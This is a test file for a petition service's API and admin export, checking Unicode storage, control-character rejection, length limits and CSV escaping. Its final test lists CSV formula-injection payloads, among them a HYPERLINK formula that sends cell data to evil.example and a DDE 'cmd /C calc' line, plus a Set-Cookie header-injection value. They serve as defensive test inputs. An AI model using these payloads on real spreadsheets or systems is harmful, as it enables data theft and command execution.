import { after, before, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import path from 'node:path';
import {
  databaseFor,
  loggedIn,
  startTestService,
  tempDir,
  TEST_SCRYPT_N,
  type TestService,
} from './helpers.ts';
import { runAdmin } from '../src/admin/admin.ts';
import { csvCell } from '../src/domain/petitions.ts';
import { FIELD } from '../src/domain/texts.ts';

/**
 * Runs an admin command in this process and hands back its exit code with everything it printed.
 * The caller's env is spread last, so it wins over the defaults: the Lagos export below replaces
 * TIME_ZONE 'UTC' this way.
 */
async function admin(dataDir: string, args: string[], env: Record<string, string> = {}) {
  let out = '';
  let err = '';
  const databaseUrl = await databaseFor(dataDir);
  const env2 = {
    DATA_DIR: dataDir,
    DATABASE_URL: databaseUrl,
    TIME_ZONE: 'UTC',
    PASSWORD_SCRYPT_N: String(TEST_SCRYPT_N),
    ...env,
  };
  const code = await runAdmin(args, env2, {
    out: (t) => (out += t),
    err: (t) => (err += t),
  });
  return { code, out, err };
}

const PETITION = 'api/v1/petition/send-petition';

describe('petitions', () => {
  let svc: TestService;
  let auth: [string, string];
  before(async () => {
    svc = await startTestService({ now: () => Date.parse('2026-05-01T10:00:00Z') });
    auth = await loggedIn(svc, '08011112222');
  });
  after(() => svc.close());

  const tricky: [string, { senderFullName: string; title: string; body: string }][] = [
    [
      'accents and other scripts',
      { senderFullName: 'José Ñandú Ọ̀ṣun', title: 'Gebet für Müller', body: 'Молитва · 祈祷 · प्रार्थना' },
    ],
    [
      'emoji, including joined ones',
      { senderFullName: 'Ada 🙏🏽', title: '👨‍👩‍👧 family', body: 'Thanks 🙌❤️‍🔥 for everything' },
    ],
    [
      'form syntax inside the values',
      { senderFullName: 'A&B=C', title: 'a=b&c=d%20e+f', body: '100% sure & 1+1=2 ?x=y#z' },
    ],
    [
      'line breaks of every kind',
      { senderFullName: 'Line Breaker', title: '', body: 'first\nsecond\r\nthird\rfourth\n\n  indented' },
    ],
  ];

  it('stores every field exactly as typed, whichever way the app escapes it', async () => {
    const encoders: [string, (o: Record<string, string>) => string][] = [
      ['URLSearchParams', (o) => new URLSearchParams(o).toString()],
      [
        'encodeURIComponent',
        (o) =>
          Object.entries(o)
            .map(([k, v]) => `${encodeURIComponent(k)}=${encodeURIComponent(v)}`)
            .join('&'),
      ],
    ];
    const sent: Record<string, string>[] = [];
    for (const [, fields] of tricky) {
      for (const [, encode] of encoders) {
        const petition = { ...fields, phoneNumber: '08011112222' };
        const reply = await svc.post(PETITION, encode(petition), auth);
        assert.equal(reply.status, 200, JSON.stringify(reply.body));
        assert.equal(typeof reply.body.msg, 'string');
        assert.ok(reply.body.msg.length > 0);
        sent.push(petition);
      }
    }
    const exported = await admin(svc.dataDir, ['petitions', 'export', '--format', 'json']);
    assert.equal(exported.code, 0, exported.err);
    const rows = JSON.parse(exported.out) as Record<string, string>[];
    assert.deepEqual(
      rows.map((r) => ({
        senderFullName: r.senderFullName,
        title: r.title,
        body: r.body,
        phoneNumber: r.phoneNumber,
      })),
      sent,
    );
    assert.ok(rows.every((r) => r.accountPhone === '08011112222'));
  });

  it('refuses NUL and control characters, keeping line breaks (and tabs) in the body only', async () => {
    const petition = { senderFullName: 'Ada Obi', title: 'Title', body: 'Body', phoneNumber: '08011112222' };
    const refused: [string, Partial<typeof petition>][] = [
      ['NUL in the body', { body: 'before\0after' }],
      ['a bell in the body', { body: 'ring\u0007' }],
      ['a tab in the title', { title: 'a\tb' }],
      ['DEL in the body', { body: 'a\u007fb' }],
      ['a C1 control in the body', { body: 'a\u0085b' }],
      ['a line break in the name', { senderFullName: 'Ada\nObi' }],
      ['a carriage return in the title', { title: 'Title\rInjected' }],
      ['NUL in the name', { senderFullName: 'Ada\0' }],
    ];
    for (const [what, change] of refused) {
      const reply = await svc.post('api/v1/petition/send-petition', { ...petition, ...change }, auth);
      assert.deepEqual([reply.status, reply.body], [404, { err: FIELD.controlCharacters }], what);
    }
    for (const [what, fields] of [
      ['a signup name with a line break', { firstName: 'Ada\r\nSet-Cookie: x' }],
      ['a signup e-mail with NUL', { email: 'a@b.org\0' }],
    ] as const) {
      const reply = await svc.post('api/v1/account/signup', {
        phoneNumber: '08011119999',
        firstName: 'Ada',
        lastName: 'Obi',
        email: '',
        ...fields,
      });
      assert.deepEqual([reply.status, reply.body], [404, { err: FIELD.controlCharacters }], what);
    }
  });

  it('accepts the limits exactly and refuses one more with 404 and err', async () => {
    const ok = {
      senderFullName: 'n'.repeat(60),
      title: 't'.repeat(60),
      body: '🙏'.repeat(200),
      phoneNumber: '08011112222',
    };
    assert.equal((await svc.post(PETITION, ok, auth)).status, 200, '400 UTF-16 code units of emoji pass');
    const bad: [Partial<typeof ok>, RegExp][] = [
      [{ senderFullName: 'n'.repeat(61) }, /full name cannot be greater than 60/],
      [{ senderFullName: '' }, /full name cannot be empty/],
      [{ title: 't'.repeat(61) }, /title cannot be greater than 60/],
      [{ body: 'b'.repeat(401) }, /body cannot be greater than 400/],
      [{ body: '🙏'.repeat(200) + 'x' }, /body cannot be greater than 400/],
      [{ body: '' }, /body cannot be empty/],
      [{ phoneNumber: '0801111222' }, /11 digits/],
      [{ phoneNumber: '0801111222x' }, /numbers only/],
    ];
    for (const [change, err] of bad) {
      const reply = await svc.post(PETITION, { ...ok, ...change }, auth);
      assert.equal(reply.status, 404, JSON.stringify(change).slice(0, 60));
      assert.match(reply.body.err, err);
    }
  });

  it('takes a petition whose form number differs from the account, and refuses a wrong key', async () => {
    const petition = {
      senderFullName: 'Ada Obi',
      title: '',
      body: 'Call me on my other phone',
      phoneNumber: '08099998888',
    };
    // The phone number in the login pair is not that of the account, yet the request passes,
    // because the key belongs to a valid login. With the same number and a wrong key it is
    // refused.
    const reply = await svc.post(PETITION, petition, ['08099998888', auth[1]]);
    assert.equal(reply.status, 200);
    const wrong = await svc.post(PETITION, petition, ['08099998888', 'wrong-key']);
    assert.equal(wrong.status, 404);
    assert.match(wrong.body.err, /login/);
    // The last row is the one just stored, whatever earlier tests left behind. Its account_phone
    // is the owner of the key, 08011112222, and not the number sent beside the key.
    const stored = (await svc.store.petitionsBetween(0, Number.MAX_SAFE_INTEGER)).at(-1)!;
    assert.deepEqual([stored.account_phone, stored.phone_number], ['08011112222', '08099998888']);
  });

  it('exports CSV for printing: quoted multi-line cells, formulas kept as text, a date range', async () => {
    const dir = tempDir();
    // The clock starts half an hour before midnight UTC, so the same petition falls on 1 June in
    // UTC and on 2 June in Lagos.
    const svc2 = await startTestService({ dataDir: dir, now: () => Date.parse('2026-06-01T23:30:00Z') });
    try {
      const a = await loggedIn(svc2, '08033334444');
      const send = (body: string) =>
        svc2.post(
          PETITION,
          {
            senderFullName: 'Eze "Quote" Okafor',
            title: '=HYPERLINK("x")',
            body,
            phoneNumber: '08033334444',
          },
          a,
        );
      assert.equal((await send('on the first,\nof June')).status, 200);
      svc2.advance(3600 * 1000); // 2 June 00:30 UTC
      assert.equal((await send('second of June')).status, 200);
      svc2.advance(2 * 86400 * 1000); // 4 June
      assert.equal((await send('fourth of June')).status, 200);

      // Both ends of the range count as whole days: the petition of 2 June 00:30 is in, and the
      // one of 4 June 00:30 is out.
      const csv = await admin(dir, ['petitions', 'export', '--from', '2026-06-01', '--to', '2026-06-02']);
      assert.equal(csv.code, 0, csv.err);
      assert.ok(
        csv.out.startsWith('\ufeff"Received","Sender","Title","Petition","Phone number","Account","Id"\r\n'),
      );
      assert.ok(csv.out.includes('"Eze ""Quote"" Okafor"'));
      // The title gets a leading apostrophe, which makes it text, and its inner quotes are
      // doubled: =HYPERLINK("x") becomes '=HYPERLINK(""x"") inside the outer quotes.
      assert.ok(csv.out.includes(`"'=HYPERLINK(""x"")"`));
      assert.ok(csv.out.includes('"on the first,\nof June"'));
      assert.ok(csv.out.includes('second of June'));
      assert.ok(!csv.out.includes('fourth of June'));

      // In Lagos (UTC+1) the first petition was already sent on 2 June.
      const lagos = await admin(
        dir,
        ['petitions', 'export', '--format', 'json', '--from', '2026-06-02', '--to', '2026-06-02'],
        {
          TIME_ZONE: 'Africa/Lagos',
        },
      );
      assert.deepEqual(
        JSON.parse(lagos.out).map((p: { body: string }) => p.body),
        ['on the first,\nof June', 'second of June'],
      );

      const file = path.join(dir, 'export.csv');
      const toFile = await admin(dir, ['petitions', 'export', '--out', file, '--no-bom']);
      assert.equal(toFile.code, 0);
      assert.ok(fs.readFileSync(file, 'utf8').startsWith('"Received",'));
      // Month 13 is a usage error, reported by exit code 2 rather than by an empty export.
      assert.equal((await admin(dir, ['petitions', 'export', '--from', '2026-13-01'])).code, 2);
    } finally {
      await svc2.close();
    }
  });

  // Cells as a spreadsheet of any locale may cut them: at ",", ";", tab or "|", and at line breaks.
  const formulaCells = (text: string) =>
    text
      .split(/[,;\t|\r\n]/)
      .map((cell) => cell.replace(/^[\s"]+/, ''))
      .filter((cell) => /^[=+\-@\uFF1D\uFF0B\uFF0D\uFF20]/.test(cell));

  // Marking only the start of a value is not enough. 'x; "=1+1"' cut at ";" leaves a second piece
  // that, without its blanks and quotes, starts with "=", so formulaCells would report it. The
  // pieces inside a value need the same treatment as its beginning.
  it('exports no cell that any locale opens as a formula', async () => {
    const attacks = [
      '=1+1',
      'x;=HYPERLINK("http://evil.example/?"&A1;"open");y',
      'x,=cmd|" /C calc"!A0',
      'a\t+SUM(1)',
      'one | @SUM(1)',
      'first line\n-2+3',
      'x; "=1+1"',
      '\uFF1D1+1',
    ];
    for (const value of attacks) {
      const cell = csvCell(value);
      // The s flag lets the dot match line breaks; without it the value with '\n-2+3' could not
      // match as one quoted cell.
      assert.match(cell, /^".*"$/s, value);
      assert.deepEqual(formulaCells(cell), [], `${value} -> ${cell}`);
    }
    // Text without a formula start is kept as it was.
    assert.equal(csvCell('Pray for us, 3 p.m.; thanks'), '"Pray for us, 3 p.m.; thanks"');

    const dir = tempDir();
    const svc2 = await startTestService({ dataDir: dir });
    try {
      const a = await loggedIn(svc2, '08033335555');
      for (const body of attacks) {
        const reply = await svc2.post(
          PETITION,
          { senderFullName: 'Ada Obi', title: 'x;@SUM(1)', body, phoneNumber: '08033335555' },
          a,
        );
        assert.equal(reply.status, 200, body);
      }
      const csv = await admin(dir, ['petitions', 'export', '--no-bom']);
      assert.deepEqual(formulaCells(csv.out), []);
    } finally {
      await svc2.close();
    }
  });
});
